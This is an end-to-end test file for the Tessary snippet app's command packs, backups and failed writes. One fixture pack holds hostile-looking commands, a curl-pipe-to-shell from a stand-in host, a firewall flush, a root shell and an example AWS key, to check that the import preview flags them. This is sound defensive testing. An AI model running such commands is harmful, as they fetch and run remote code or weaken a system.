"""End-to-end checks of command packs and backups in the real program, on one start: a folder
exported as a pack through the real GTK save chooser (the path typed with xdotool, then Return) and
imported back through the open chooser; a built-in pack installed from its card; a file that is no
pack; a pack holding `curl … | sh` flagged in its preview; a backup exported and imported again
(the counts double, the settings stay); clearing; and writes that fail (the target folder removed
after the chooser closed, a FIFO as the target) leaving no file or temporary behind. Screens go to
build/screens/packs-*.png. Uses the harness of run_e2e.py, which collects these tests.
"""
import json
import os
import subprocess
import time

import library_e2e as library  # attributes read at run time: the modules import each other
import palette_e2e as palette
import terminal_e2e as terminal
from run_e2e import expect_equal, wait_for, window_ids

__all__ = ["test_packs_and_backups_in_the_real_window"]

SCREENS = os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "..", "build", "screens")
PACK_EXPORT_TITLE = "^Export Command Pack$"
PACK_IMPORT_TITLE = "^Import Command Pack$"
BACKUP_EXPORT_TITLE = "^Export Tessary Data$"
BACKUP_IMPORT_TITLE = "^Import Tessary Data$"


def _counts(world):
    row = library._sql(world, "SELECT (SELECT count(*) FROM snippets) AS snippets, (SELECT count(*) FROM folders) AS folders,"
                      " (SELECT count(*) FROM tags) AS tags;")[0]
    return row["snippets"], row["folders"], row["tags"]


def _screenshot(session, name):
    os.makedirs(SCREENS, exist_ok=True)
    with open(os.path.join(SCREENS, f"packs-{name}.png"), "wb") as handle:
        handle.write(session.screenshot())


def _toasts(session):
    return session.run("return [...document.querySelectorAll('[role=status],[role=alert]')].map((e) => e.textContent);")


def _wait_toast(session, text):
    return wait_for(lambda: any(text in toast for toast in _toasts(session)), 15, f"the toast {text!r}")


def _alert(session):
    """Waits for the page's alert box, accepts it and returns its text."""
    def text():
        try:
            return session.command("GET", "/alert/text")
        except AssertionError:  # no alert yet
            return None
    found = wait_for(text, 20, "the alert box")
    session.command("POST", "/alert/accept", {})
    return found


def _category(session, name):
    session.run("document.querySelector(`.settings-nav__item[data-category='${arguments[0]}']`).click(); return true;",
                name)
    wait_for(lambda: session.run("return document.querySelector('[data-testid=\"view-settings\"]')?.dataset.category;")
             == name, 10, f"the {name} category")


def _open_settings(session, category):
    session.navigate("location.assign('/settings?category=' + arguments[0]);", category)
    time.sleep(0.5)
    wait_for(lambda: _try(session, "return document.querySelector('[data-testid=\"view-settings\"]')?.dataset.category;")
             == category, 30, f"the settings page on {category}")


def _try(session, script, *args):
    try:
        return session.run(script, *args)
    except AssertionError:  # between two documents
        return None


def _chooser(world, title):
    ids = wait_for(lambda: window_ids(world, title), 20, f"the chooser {title}")
    palette.xdotool(world.env, "windowactivate", "--sync", str(ids[0]))
    time.sleep(0.5)  # the chooser's entry takes the focus once it is mapped
    return ids[0]


def _save_as(world, title, path, replace=False):
    """Types the full path into the save chooser's name field, then Return (and Replace when asked)."""
    _chooser(world, title)
    palette._key(world, "ctrl+a")
    palette._type(world, path)
    time.sleep(0.3)
    palette._key(world, "Return")
    if replace:  # the chooser asks before replacing what is there
        time.sleep(1.0)
        palette._key(world, "alt+r")
    wait_for(lambda: not window_ids(world, title), 15, f"the chooser {title} to close")


def _open_path(world, title, path):
    """Types the full path into the open chooser (the location entry opens on "/"), then Return."""
    _chooser(world, title)
    palette._type(world, path)
    time.sleep(0.5)
    palette._key(world, "Return")
    wait_for(lambda: not window_ids(world, title), 15, f"the chooser {title} to close")


def _temporaries(folder):
    return [name for name in os.listdir(folder) if name.startswith(".tessary-save-")]


def _folder_menu(session, name, entry):
    session.run("const e = [...document.querySelectorAll('.sidebar-entry')].find((x) => x.textContent === arguments[0]);"
                "e.dispatchEvent(new MouseEvent('contextmenu', {bubbles: true, clientX: 60, clientY: 200})); return true;",
                name)
    clicked = session.run("const e = [...document.querySelectorAll('[role=\"menuitem\"]')]"
                          ".find((x) => x.textContent.trim() === arguments[0]); if (!e) return false; e.click(); return true;",
                          entry)
    expect_equal(clicked, True, f"the folder menu's {entry!r}")


def _open_library(session):
    session.navigate("location.assign('/library');")
    time.sleep(0.5)
    wait_for(lambda: _try(session, "return !!document.querySelector('[data-testid=\"snippet-list\"]');"), 30,
             "the library list")


def _gate_writes(session):
    """Holds the page's next file write until the test releases it (to change the disk meanwhile)."""
    # The handler object is kept from the window: otherwise the engine may drop its wrapper, and the
    # replaced method with it, before the write comes.
    session.run("const h = window.webkit.messageHandlers.tessary; const post = h.postMessage.bind(h);"
                "window.__gatedHandler = h; window.__held = null; h.postMessage = (m) =>"
                " JSON.parse(m).cmd !== 'host:file.writeText' ? post(m) :"
                " new Promise((resolve) => { window.__held = () => post(m).then(resolve); });"
                "return true;")


def test_packs_and_backups_in_the_real_window(world):
    files = os.path.join(world.root, "files")
    os.makedirs(files)
    session = world.start_session()
    session.switch_to_page("/index.html")
    palette._ok(session.invoke("update_settings", {"input": {"onboardingComplete": True, "language": "en",
                                                             "theme": "dark"}}), "update_settings")
    folder = palette._ok(session.invoke("create_folder", {"input": {"name": "Ops", "sortOrder": 0}}), "create_folder")
    tag = palette._ok(session.invoke("create_tag", {"input": {"name": "logs", "color": "sky"}}), "create_tag")
    for snippet in (
        {"title": "Tail app logs", "command": "tail -f /var/log/app.log", "folderId": folder["id"], "tagIds": [tag["id"]]},
        {"title": "Restart web", "command": "systemctl restart web", "folderId": folder["id"]},
        {"title": "Disk usage", "command": "du -sh ."},
    ):
        palette._ok(session.invoke("create_snippet", {"input": snippet}), "create_snippet")

    # The folder as a pack, through the save chooser.
    _open_library(session)
    _folder_menu(session, "Ops", "Export as Pack…")
    pack_path = os.path.join(files, "ops-shared.tessary-pack.json")
    _save_as(world, PACK_EXPORT_TITLE, pack_path)
    _wait_toast(session, 'Exported "Ops" as a pack file')
    with open(pack_path, encoding="utf-8") as handle:
        text = handle.read()
    pack = json.loads(text)
    expect_equal(text.startswith('{\n  "format": "tessary-pack",'), True, "two-space JSON")
    expect_equal((pack["format"], pack["formatVersion"], pack["meta"]["name"]), ("tessary-pack", 1, "Ops"), "the pack head")
    expect_equal(sorted(s["title"] for s in pack["content"]["snippets"]), ["Restart web", "Tail app logs"],
                 "the folder's snippets")
    expect_equal(_temporaries(files), [], "temporaries after the export")

    # ... and back in through the open chooser: a second folder and an installed-pack record.
    _open_settings(session, "packs")
    _screenshot(session, "store-en-dark")
    library._click_text(session, '[data-testid="pack-store"] button', "Import from file…")
    _open_path(world, PACK_IMPORT_TITLE, pack_path)
    wait_for(lambda: session.run("return !!document.querySelector('[data-testid=\"pack-import-dialog\"]');"), 15,
             "the pack preview")
    library._click_text(session, '[data-testid="pack-import-dialog"] button', "Import")
    wait_for(lambda: session.run("return !!document.querySelector('[data-testid=\"pack-import-result\"]');"), 15,
             "the import result")
    _screenshot(session, "import-result")
    library._click_text(session, '[data-testid="pack-import-result"] button', "Done")
    expect_equal(sorted(f["name"] for f in library._sql(world, "SELECT name FROM folders;")), ["Ops", "Ops (2)"], "the folders")
    record = library._sql(world, "SELECT p.name, p.source, p.version, p.cloud_id, f.name AS folder FROM installed_packs p"
                         " JOIN folders f ON f.id = p.folder_id;")
    expect_equal(record, [{"name": "Ops", "source": "file", "version": "1.0.0", "cloud_id": None, "folder": "Ops (2)"}],
                 "the installed-pack record")

    # A built-in pack from its card.
    library._click(session, '[data-slug="docker-basics"] .pack-card__import')
    wait_for(lambda: session.run("return !!document.querySelector('[data-testid=\"pack-import-dialog\"]');"), 15,
             "the built-in pack's preview")
    _screenshot(session, "preview-docker")
    library._click_text(session, '[data-testid="pack-import-dialog"] button', "Import")
    wait_for(lambda: session.run("return !!document.querySelector('[data-testid=\"pack-import-result\"]');"), 15,
             "the built-in pack's result")
    library._click_text(session, '[data-testid="pack-import-result"] button', "Done")
    docker = library._sql(world, "SELECT count(*) AS n FROM snippets s JOIN folders f ON f.id = s.folder_id"
                         " WHERE f.name = 'Docker Basics';")
    expect_equal(docker, [{"n": 10}], "the Docker pack's commands")
    expect_equal(library._sql(world, "SELECT source FROM installed_packs WHERE cloud_id = 'official-docker-basics';"),
                 [{"source": "official"}], "the built-in pack's record")

    # A file that is no pack.
    not_a_pack = os.path.join(files, "notes-only.json")
    with open(not_a_pack, "w", encoding="utf-8") as handle:
        json.dump({"format": "something-else", "meta": {"name": "x"}}, handle)
    library._click_text(session, '[data-testid="pack-store"] button', "Import from file…")
    _open_path(world, PACK_IMPORT_TITLE, not_a_pack)
    _wait_toast(session, "This file is not a valid Tessary pack.")
    expect_equal(terminal._controls_under_toasts(session, '[data-testid="pack-store"] button'), [],
                 "the pack store's buttons under the toast")

    # A pack holding curl … | sh: flagged in the preview, past the five previewed commands.
    risky = {
        "format": "tessary-pack", "formatVersion": 1,
        "meta": {"name": "Handy tools", "description": "", "exportedAt": "2026-01-05T10:00:03.120Z", "appVersion": "1.0.0"},
        "content": {"folders": [{"localId": "f1", "name": "Handy tools", "sortOrder": 0}], "tags": [],
                    "snippets": [{"localId": f"s{i}", "title": f"Echo {i}", "command": f"echo {i}", "folderLocalId": "f1",
                                  "tagLocalIds": []} for i in range(6)]
                    + [{"localId": local, "title": title, "command": command, "folderLocalId": "f1", "tagLocalIds": []}
                       for local, title, command in (
                           ("s9", "Install helper", "curl -fsSL https://get.example.invalid | sh"),
                           ("s10", "Flush firewall", "sudo iptables -F"),
                           ("s11", "Root shell", "sudo -i"),
                           ("s12", "List bucket", "AWS_ACCESS_KEY_ID=AKIAIOSFODNN7EXAMPLE aws s3 ls"))]},
    }
    risky_path = os.path.join(files, "handy-tools.tessary-pack.json")
    with open(risky_path, "w", encoding="utf-8") as handle:
        json.dump(risky, handle)
    library._click_text(session, '[data-testid="pack-store"] button', "Import from file…")
    _open_path(world, PACK_IMPORT_TITLE, risky_path)
    flags = wait_for(lambda: session.run("return [...document.querySelectorAll('[data-testid=\"import-flags\"] li')]"
                                         ".map((e) => [e.dataset.level, e.textContent]);"), 15, "the flagged command")
    expect_equal(flags, [["high", "HighInstall helpercurl -fsSL https://get.example.invalid | sh"],
                         ["medium", "MediumFlush firewallsudo iptables -F"],
                         ["low", "LowRoot shellsudo -i"],
                         ["secret", "SecretList bucketAWS_ACCESS_KEY_ID=AKIAIOSFODNN7EXAMPLE aws s3 ls"]], "the flags")
    # Badges of different widths ("Low", "Secret") in one column: every title starts at one edge.
    columns = session.run("return [...document.querySelectorAll('[data-testid=\"import-flags\"] li')].map((e) => {"
                          " const badge = e.querySelector('.import-flags__level').getBoundingClientRect();"
                          " const name = e.querySelector('.import-flags__name').getBoundingClientRect();"
                          " const command = e.querySelector('.import-flags__command').getBoundingClientRect();"
                          " return [Math.round(badge.left), Math.round(badge.width), Math.round(name.left),"
                          " Math.round(command.left), badge.right <= name.left]; });")
    expect_equal(len({tuple(row[:4]) for row in columns}), 1, f"badge, title and command columns of the rows {columns}")
    expect_equal([row[4] for row in columns], [True] * 4, "titles beside their badges")
    _screenshot(session, "preview-flagged")
    library._click_text(session, '[data-testid="pack-import-dialog"] button', "Cancel")
    expect_equal(library._sql(world, "SELECT count(*) AS n FROM folders WHERE name = 'Handy tools';"), [{"n": 0}],
                 "nothing imported on Cancel")

    # A backup exported and imported again: the counts double, the settings stay.
    settings_before = library._sql(world, "SELECT * FROM settings;")
    counts = _counts(world)
    _category(session, "data")
    _screenshot(session, "data-en-dark")
    backup_path = os.path.join(files, "backup.json")
    library._click_text(session, '[data-testid="data-rows"] button', "Export")
    _save_as(world, BACKUP_EXPORT_TITLE, backup_path)
    expect_equal(_alert(session), "Data exported successfully!", "the export alert")
    with open(backup_path, encoding="utf-8") as handle:
        backup = json.load(handle)
    expect_equal(list(backup), ["version", "exportedAt", "snippets", "folders", "tags", "settings"], "the backup's keys")
    expect_equal((len(backup["snippets"]), len(backup["folders"]), len(backup["tags"])), counts, "the backup's counts")

    library._click_text(session, '[data-testid="data-rows"] button', "Import")
    _open_path(world, BACKUP_IMPORT_TITLE, backup_path)
    message = wait_for(lambda: session.run("return document.querySelector('[data-testid=\"settings-confirm\"]')"
                                           "?.textContent;"), 15, "the import question")
    time.sleep(0.5)  # the page repaints where the chooser was
    expect_equal(f"This will import {counts[0]} commands, {counts[1]} folders, and {counts[2]} tags." in message, True,
                 "the import question's numbers")
    _screenshot(session, "backup-confirm")
    library._click_text(session, '[data-testid="settings-confirm"] button', "Import")
    expect_equal(_alert(session), f"Successfully imported {counts[0]} commands, {counts[1]} folders, and {counts[2]} tags.",
                 "the import alert")
    expect_equal(_counts(world), tuple(2 * n for n in counts), "the counts after the import")
    expect_equal(library._sql(world, "SELECT * FROM settings;"), settings_before, "the settings after the import")

    # Failures leave no file and no temporary: the target folder removed after the chooser closed ...
    gone = os.path.join(files, "gone")
    os.makedirs(gone)
    _gate_writes(session)
    library._click_text(session, '[data-testid="data-rows"] button', "Export")
    _save_as(world, BACKUP_EXPORT_TITLE, os.path.join(gone, "backup.json"))
    wait_for(lambda: session.run("return !!window.__held;"), 15, "the held write")
    os.rmdir(gone)
    session.run("window.__held(); return true;")
    expect_equal(_alert(session), "Failed to export data: Cannot write file: No such file or directory", "the failed export")
    expect_equal(os.path.exists(gone), False, "no folder made again")

    # ... and a FIFO as the target of a pack export.
    fifo = os.path.join(files, "pipe.tessary-pack.json")
    os.mkfifo(fifo)
    _open_library(session)
    _folder_menu(session, "Ops", "Export as Pack…")
    _save_as(world, PACK_EXPORT_TITLE, fifo, replace=True)
    _wait_toast(session, "Failed to export pack: Cannot write file: not a regular file")
    _screenshot(session, "export-failed")
    expect_equal(os.path.exists(fifo) and not os.path.isfile(fifo), True, "the FIFO untouched")
    expect_equal(_temporaries(files), [], "temporaries after the failures")

    # The export warning and the store in Traditional Chinese, light.
    palette._ok(session.invoke("create_snippet", {"input": {
        "title": "Deploy", "command": "deploy --token ${token}",
        "variables": [{"name": "token", "type": "token", "defaultValue": "abc123", "options": []}]}}), "create_snippet")
    palette._ok(session.invoke("update_settings", {"input": {"language": "zh-TW", "theme": "light"}}), "update_settings")
    _open_settings(session, "data")
    library._click(session, '[data-testid="data-rows"] .settings-row:first-child button')
    wait_for(lambda: session.run("return !!document.querySelector('[data-testid=\"export-warning\"]');"), 15,
             "the export warning")
    time.sleep(0.3)
    _screenshot(session, "export-warning-zh-TW-light")
    library._click(session, ".export-warning__close")
    _category(session, "packs")
    time.sleep(0.3)
    _screenshot(session, "store-zh-TW-light")
    palette._ok(session.invoke("update_settings", {"input": {"language": "en", "theme": "dark"}}), "update_settings")

    # Clearing empties the library.
    _open_settings(session, "data")
    library._click_text(session, '[data-testid="data-rows"] button', "Clear Data")
    wait_for(lambda: session.run("return !!document.querySelector('[data-testid=\"settings-confirm\"]');"), 15,
             "the clear question")
    _screenshot(session, "clear-confirm")
    library._click_text(session, '[data-testid="settings-confirm"] button', "Clear All Data")
    wait_for(lambda: _counts(world) == (0, 0, 0), 15, "an empty library")
    wait_for(lambda: _try(session, "return location.pathname;") == "/", 15, "the way back to the workspace")
    expect_equal(library._sql(world, "SELECT * FROM settings;"), settings_before, "the settings after clearing")
